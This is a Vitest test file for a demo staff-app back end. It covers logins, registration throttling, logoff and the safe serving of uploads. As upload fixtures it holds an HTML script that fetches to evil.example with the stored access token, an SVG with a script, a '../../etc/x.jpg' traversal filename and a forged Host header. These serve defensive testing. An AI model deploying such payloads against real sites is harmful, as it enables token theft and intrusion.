// @vitest-environment node
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { app, resetDemo } from '../../api.ts'
import { uploadedFile } from '../../files.ts'

/**
 * The path becomes the value of the `s` parameter. Text after an '&' in it therefore turns into
 * further query parameters: 'setting/detail&key=dispatch' sends `key` on its own.
 */
const route = (path: string) => `/index.php?s=/staff/${path}`

/**
 * Sends a POST when there is a body or a form and a GET otherwise. It returns the parsed envelope,
 * so the `status` the tests compare is the one in the JSON, not the HTTP status.
 */
async function call(
  path: string,
  init: { body?: unknown; form?: FormData; token?: string; storeId?: number } = {},
) {
  const headers: Record<string, string> = {}
  if (init.token) headers['Access-Token'] = init.token
  if (init.storeId) headers['storeId'] = String(init.storeId)
  // Set for JSON only. For a form the content type must be left to the request itself, which adds
  // the multipart boundary.
  if (init.body !== undefined) headers['content-type'] = 'application/json'
  const res = await app.request(route(path), {
    method: init.body !== undefined || init.form ? 'POST' : 'GET',
    headers,
    body: init.form ?? (init.body !== undefined ? JSON.stringify(init.body) : undefined),
  })
  return res.json() as Promise<{ status: number; message: string; data: any }>
}

/**
 * The defaults are a valid login of institution 10001, so a test names only what it changes.
 */
async function login(username = 'wangfang', password = '123456', storeId = 10001) {
  return call('login/login', { body: { username, password, cid: 'reg-1' }, storeId })
}

// The tests register accounts, log accounts off and run up failed attempts; without a fresh state
// each would depend on the ones before it.
beforeEach(() => resetDemo())

describe('account area of the demo back end', () => {
  it('logs in with the body, answers token and staff record, and never logs secrets', async () => {
    const lines: string[] = []
    // The spies silence the console and collect what would have been printed, so the text can be
    // searched at the end.
    for (const level of ['log', 'warn', 'error'] as const) {
      vi.spyOn(console, level).mockImplementation((...a: unknown[]) => void lines.push(a.join(' ')))
    }
    const res = await login()
    expect(res.status).toBe(200)
    // toEqual compares the whole record, so an extra field in the answer, such as a password,
    // would fail the test.
    expect(res.data.staff).toEqual({
      id: 102,
      staff_id: 102,
      name: '王芳',
      avatar_url: '',
      dept_id: 239,
      dept_name: '居家护理部',
      shop_id: 1,
    })
    const info = await call('staff/info', { token: res.data.token })
    expect(info.data.staffInfo).toMatchObject({
      staff_id: 102,
      is_shop_manager: '1',
      is_nurse: true,
      manager_role: 3,
    })
    // Checked after both calls, so it covers the login that carries the password and the request
    // that carries the token.
    expect(lines.join('\n')).not.toMatch(new RegExp(`123456|${res.data.token}`))
  })

  // The attempts are functions because the table is built before any test runs; called inside the
  // test, they meet the state just reset. The last row has no body and so goes out as a GET with
  // the credentials in the query, which is refused by its method.
  it.each([
    ['a wrong password', () => login('wangfang', 'nope'), '账号或密码错误'],
    ['an unknown account', () => login('nobody'), '账号或密码错误'],
    ['another institution', () => login('sunli', '123456', 10001), '该账号不属于所选医院'],
    ['a login in the address', () => call('login/login&username=wangfang&password=123456'), '请求方式错误'],
  ])('refuses %s with a business error', async (_case, attempt, message) => {
    const res = await attempt()
    expect(res).toMatchObject({ status: 500, message })
    // A refusal must not hand out a token next to its message.
    expect(res.data.token).toBeUndefined()
  })

  it('answers the public endpoints without a login and 401 for the rest', async () => {
    expect((await call('store/all')).data.list).toEqual([
      { store_id: 10001, store_name: '康宁颐养中心' },
      { store_id: 10002, store_name: '福寿康养护理院' },
    ])
    expect((await call('/login/app')).data.android_show_register).toBe(1)
    expect((await call('version/checkUpdate&currentVersion=100')).data.isUpdate).toBe(false)
    // An unknown token is refused with 401 on all three paths. For upload/image this holds
    // although the call is a GET without a file, so the login is checked first.
    for (const path of ['staff/info', 'setting/data', 'upload/image']) {
      expect(await call(path, { token: 'forged' })).toMatchObject({ status: 401 })
    }
    const { data } = await login()
    const settings = await call('setting/data', { token: data.token })
    expect(Object.keys(settings.data.setting)).toEqual(expect.arrayContaining(['REGISTER', 'RECHARGE']))
    const dispatch = await call('setting/detail&key=dispatch', { token: data.token })
    expect(dispatch.data.setting.grab_timeout).toBe(600)
    // An unknown key is a business error with status 500, unlike the 401 of a missing login.
    expect(await call('setting/detail&key=nothing', { token: data.token })).toMatchObject({
      status: 500,
      message: '未知的设置项',
    })
  })

  it('registers an account of the chosen institution that can log in, once', async () => {
    const form = {
      username: 'xiaoma',
      mobile: '13912345678',
      password: 'abc123',
      store_id: 10001,
      dept_id: 239,
      position_id: 421,
    }
    expect(await call('/login/register', { body: form })).toMatchObject({ status: 200 })
    // The same form a second time fails on its username, which shows that the first call stored
    // the account.
    expect(await call('/login/register', { body: form })).toMatchObject({
      status: 500,
      message: '用户名已存在',
    })
    expect((await login('xiaoma', 'abc123')).data.staff).toMatchObject({ name: 'xiaoma', dept_id: 239 })
  })

  it('places a new account itself and lets it use the app after logging in', async () => {
    const form = { username: 'xiaoli', mobile: '13912345679', password: 'abc123', store_id: 10001 }
    // Department and position 1 are sent on purpose: the account still ends up in department 239,
    // so the values of the form do not decide its place.
    await call('/login/register', { body: { ...form, dept_id: 1, position_id: 1 } })
    const { data } = await login('xiaoli', 'abc123')
    // no shop: it cannot redeem anything of a shop
    expect(data.staff).toMatchObject({ dept_id: 239, dept_name: '居家护理部', shop_id: 0 })
    const info = await call('staff/info', { token: data.token })
    expect(info.data.staffInfo).toMatchObject({ staff_id: data.staff.id, is_shop_manager: 0 })
    // and no role: no client's order either, until the institution gives it one
    const orders = await call('order/list&page=1', { token: data.token })
    // 403 and not 401: the login is valid, but the account may not see orders.
    expect(orders).toMatchObject({ status: 403, data: {} })
  })

  it('ends the login and the account on a logoff', async () => {
    const { data } = await login()
    // Shows that the token works before the logoff, so the 401 afterwards comes from the logoff
    // and not from a bad token.
    expect((await call('staff/info', { token: data.token })).status).toBe(200)
    expect(await call('/login/logoff', { body: {}, token: data.token })).toMatchObject({ status: 200 })
    expect((await call('staff/info', { token: data.token })).status).toBe(401)
    // A closed account gets the same message as an unknown one, even with its right password.
    expect((await login()).message).toBe('账号或密码错误')
    // other logins go on
    expect((await login('zhangli')).status).toBe(200)
  })

  it('opens registration for one institution only', async () => {
    expect((await call('/login/app', { storeId: 10001 })).data.android_show_register).toBe(1)
    // The storeId header selects the institution here, whereas a registration names its own in the
    // body.
    expect((await call('/login/app', { storeId: 10002 })).data.android_show_register).toBe(0)
    const form = { username: 'xiaozhao', mobile: '13912345670', password: 'abc123', store_id: 10002 }
    expect(await call('/login/register', { body: form })).toMatchObject({
      status: 500,
      message: '该医院暂未开放注册',
    })
  })

  it('keeps an upload and answers its file info; a watermarked photo keeps its location', async () => {
    const { data } = await login()
    const form = new FormData()
    // The file name tries to climb out of its folder; the address checked below must not contain
    // any part of that path.
    form.append('file', new File([new Uint8Array([1, 2, 3])], '../../etc/x.jpg', { type: 'image/jpeg' }))
    form.append('location', '北京市东城区')
    const res = await call('upload/imageWithWater', { form, token: data.token })
    const info = res.data.fileInfo
    expect(info).toEqual({
      file_id: expect.any(Number),
      external_url: expect.any(String),
      preview_url: info.external_url,
    })
    expect(info.external_url).not.toContain('etc')
    // An upload is looked up by its id together with a staff id. The uploader finds it here, and
    // the next staff id gets undefined at the end of these checks.
    expect(uploadedFile(info.file_id, data.staff.id)?.location).toBe('北京市东城区')
    const address = new URL(info.external_url)
    // The query has to be sent along, because it carries the key that opens the file without a
    // login.
    const served = await app.request(address.pathname + address.search)
    expect(new Uint8Array(await served.arrayBuffer())).toEqual(new Uint8Array([1, 2, 3]))
    // by its address, or with a login; never bare, and not under a name found by counting
    expect(address.pathname).toMatch(/^\/demo-files\/upload-[0-9a-f]{24}\.jpg$/)
    // Without the key, or with a wrong one, the address alone answers 401; here the HTTP status
    // itself is checked, since files are served outside the envelope.
    expect((await app.request(address.pathname)).status).toBe(401)
    expect((await app.request(`${address.pathname}?key=x`)).status).toBe(401)
    const withLogin = await app.request(address.pathname, { headers: { 'Access-Token': data.token } })
    expect(withLogin.status).toBe(200)
    // a login of another institution is not enough
    const elsewhere = (await login('sunli', '123456', 10002)).data.token
    expect((await app.request(address.pathname, { headers: { 'Access-Token': elsewhere } })).status).toBe(401)
    expect(uploadedFile(info.file_id, data.staff.id + 1)).toBeUndefined()

    const audio = new FormData()
    audio.append('file', new File(['x'], 'a.webm', { type: 'audio/webm' }))
    expect((await call('upload/image', { form: audio, token: data.token })).message).toBe('请上传图片文件')
    // The id follows directly on that of the photo, so the audio file refused as an image in
    // between used up no id.
    expect((await call('upload/audio', { form: audio, token: data.token })).data.fileInfo.file_id).toBe(
      info.file_id + 1,
    )

    // a browser's recording, typed with its codec, is stored as the audio it is
    const recording = new FormData()
    recording.append('file', new File(['x'], 'record_1.webm', { type: 'audio/webm;codecs=opus' }))
    const recorded = (await call('upload/audio', { form: recording, token: data.token })).data.fileInfo
    // The codec parameter in the type must not keep the recording from being accepted or from
    // getting its .webm ending.
    expect(new URL(recorded.external_url).pathname).toMatch(/\.webm$/)
    const picture = new FormData()
    picture.append('file', new File(['x'], 'a.jpg', { type: 'image/jpeg' }))
    expect((await call('upload/audio', { form: picture, token: data.token })).message).toBe('请上传音频文件')
  })

  describe('slowing failed attempts', () => {
    // Runs after a failed test too, so the frozen clock cannot reach the following ones.
    afterEach(() => vi.useRealTimers())

    it('slows the attempts after five wrong passwords of an account, and not a right one before', async () => {
      // Only Date is replaced. Real timers keep running, so the awaited requests still finish
      // while the clock moves only by setSystemTime.
      vi.useFakeTimers({ toFake: ['Date'] })
      for (let i = 0; i < 5; i++) expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
      // a right password of another account from the same place goes through
      expect((await login('zhangli')).status).toBe(200)
      const answers = []
      // These are the sixth to tenth attempts on the account; the last one uses the right
      // password.
      for (let i = 0; i < 5; i++) answers.push(await login('wangfang', i === 4 ? '123456' : 'nope'))
      // the sixth failure is still answered, then every attempt waits: the tenth, and a right one too
      expect(answers[0].message).toBe('账号或密码错误')
      // The four attempts after the sixth failure are all refused with the same 30 seconds, the
      // right password included.
      for (const a of answers.slice(1))
        expect(a).toMatchObject({ status: 429, message: '登录失败次数过多，请30秒后再试' })
      // Just past the wait one more failure is answered normally and starts the next wait of one
      // minute. Attempts refused while waiting do not count, otherwise the wait would have doubled
      // more than once.
      vi.setSystemTime(Date.now() + 30_000)
      expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
      // each failure past the free ones doubles the wait
      expect((await login('wangfang')).message).toBe('登录失败次数过多，请1分钟后再试')
      vi.setSystemTime(Date.now() + 60_000)
      // The right password is accepted once the minute is over. The wrong one after it gets the
      // plain message again, which shows that the count was cleared.
      expect((await login('wangfang')).status).toBe(200)
      // a right password starts the account afresh
      expect((await login('wangfang', 'nope')).message).toBe('账号或密码错误')
    })

    it('slows an address that tries many accounts, and an unknown name like a known one', async () => {
      // Each name fails once only, so no single account reaches its own limit and just the shared
      // address is counted.
      const names = Array.from({ length: 20 }, (_, i) => `nobody${i}`)
      for (const name of names) expect((await login(name, 'nope')).message).toBe('账号或密码错误')
      // The twenty-first failure is still answered and starts the wait; the next login is refused
      // although its password is right.
      expect((await login('nobody20', 'nope')).message).toBe('账号或密码错误')
      expect((await login('zhangli')).status).toBe(429)
      for (let i = 0; i < 5; i++) await login('nobody0', 'nope')
      // The clock has not been moved here, so the login below succeeds only because a reset clears
      // the counts.
      resetDemo()
      expect((await login('zhangli')).status).toBe(200)
    })

    it('slows registrations that keep hitting names in use', async () => {
      const form = (username: string) => ({
        username,
        mobile: '13912345678',
        password: 'abc123',
        store_id: 10001,
      })
      // Five failures are free and the sixth starts the wait, as for logins. 'sunli' belongs to
      // the other institution and is still in use for this one, so usernames are unique across
      // institutions.
      const names = ['zhangli', 'wangfang', 'liming', 'chenjing', 'zhaoqiang', 'sunli']
      for (const name of names)
        expect((await call('/login/register', { body: form(name) })).message).toBe('用户名已存在')
      // The name is new and would be accepted; it is refused only because of the six failures
      // before it.
      expect(await call('/login/register', { body: form('someone-new') })).toMatchObject({
        status: 429,
        message: '注册失败次数过多，请30秒后再试',
      })
    })
  })

  describe('serving uploads', () => {
    // Contents that would run a script in the page's origin if a browser showed them in place,
    // which the cases below rule out.
    const HTML = '<html><script>fetch("//evil.example/?t="+localStorage.AccessToken)</script></html>'
    const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'

    // Logs in, uploads one file and fetches it by the address in the answer. It returns the
    // headers that decide how a browser treats the file, or the refusal message when the upload
    // gives no file info.
    async function served(
      path: string,
      name: string,
      type: string,
      body: string | Uint8Array<ArrayBuffer> = HTML,
    ) {
      const { data } = await login()
      const form = new FormData()
      form.append('file', new File([body], name, { type }))
      const res = await call(path, { form, token: data.token })
      const info = res.data.fileInfo
      if (!info) return { refused: res.message }
      const address = new URL(info.external_url)
      const answer = await app.request(address.pathname + address.search)
      return {
        type: answer.headers.get('content-type'),
        download: answer.headers.get('content-disposition')?.startsWith('attachment') ?? false,
        nosniff: answer.headers.get('x-content-type-options'),
      }
    }

    // In the last row 'video/html' passes as a video at upload but is still sent as plain bytes,
    // so the type a file is sent with must not be copied into the answer unchecked.
    it.each([
      ['an HTML page', 'upload/annex', 'report.html', 'text/html'],
      ['an SVG picture', 'upload/annex', 'chart.svg', 'image/svg+xml'],
      ['a script', 'upload/annex', 'x.js', 'text/javascript'],
      ['an XHTML page', 'upload/annex', 'x.xhtml', 'application/xhtml+xml'],
      ['a file of no type', 'upload/annex', 'x', ''],
      ['HTML sent as a video', 'upload/video', 'x.html', 'video/html'],
    ])(
      'never shows %s in place: it goes out as a download that is not sniffed',
      async (_, path, name, type) => {
        const answer = await served(path, name, type, type.includes('svg') ? SVG : HTML)
        expect(answer).toEqual({ type: 'application/octet-stream', download: true, nosniff: 'nosniff' })
      },
    )

    // A PDF keeps its type and is still a download, while pictures, audio and video are shown in
    // place. The recording loses its codec parameter.
    it.each([
      ['a PDF', 'upload/annex', 'a.pdf', 'application/pdf', { type: 'application/pdf', download: true }],
      ['a photo', 'upload/image', 'a.png', 'image/png', { type: 'image/png', download: false }],
      [
        'a recording',
        'upload/audio',
        'a.webm',
        'audio/webm;codecs=opus',
        { type: 'audio/webm', download: false },
      ],
      ['a video', 'upload/video', 'a.mp4', 'video/mp4', { type: 'video/mp4', download: false }],
    ])('serves %s as what it is', async (_, path, name, type, expected) => {
      expect(await served(path, name, type, new Uint8Array([1, 2, 3]))).toEqual({
        ...expected,
        nosniff: 'nosniff',
      })
    })

    // An SVG is refused as a photo although its type begins with 'image/', because it can carry
    // script; upload/annex accepts it and serves it as a download.
    it.each([
      ['upload/image', 'a.svg', 'image/svg+xml', '请上传图片文件'],
      ['upload/imageWithWater', 'a.html', 'text/html', '请上传图片文件'],
      ['upload/video', 'a.html', 'text/html', '请上传视频文件'],
    ])('refuses on %s a file that is not its kind (%s)', async (path, name, type, message) => {
      expect(await served(path, name, type)).toEqual({ refused: message })
    })

    // Calls the app directly because `call` has no way to set a Host header. If the address
    // followed that header, a link in the answer could lead, with its key, to a foreign server.
    it('builds the address on its own origin, never on the caller’s Host', async () => {
      const { data } = await login()
      const form = new FormData()
      form.append('file', new File(['x'], 'a.png', { type: 'image/png' }))
      const res = await app.request(route('upload/image'), {
        method: 'POST',
        headers: { 'Access-Token': data.token, Host: 'evil.example' },
        body: form,
      })
      expect((await res.json()).data.fileInfo.external_url).toMatch(/^http:\/\/localhost\/demo-files\//)
    })

    it('serves a seed file only with a login of its institution', async () => {
      const report = '/demo-files/chat-report.pdf'
      // Returns only the token; the institution must be the account's own, hence 10002 for
      // 'sunli'.
      const token = (who: string, store = 10001) => login(who, '123456', store).then((r) => r.data.token)
      expect((await app.request(report)).status).toBe(401)
      const elsewhere = await token('sunli', 10002)
      // A valid login of the other institution is answered like no login at all.
      expect((await app.request(report, { headers: { 'Access-Token': elsewhere } })).status).toBe(401)
      const answer = await app.request(report, { headers: { 'Access-Token': await token('zhangli') } })
      expect(answer.status).toBe(200)
      expect(answer.headers.get('content-disposition')).toMatch(/^attachment/)
      // the app's own icons are every institution's
      const icon = '/demo-files/notice-order.svg'
      // The icons are shared between institutions but not public: without a login they answer 401
      // as well.
      expect((await app.request(icon)).status).toBe(401)
      expect((await app.request(icon, { headers: { 'Access-Token': elsewhere } })).status).toBe(200)
    })
  })
})
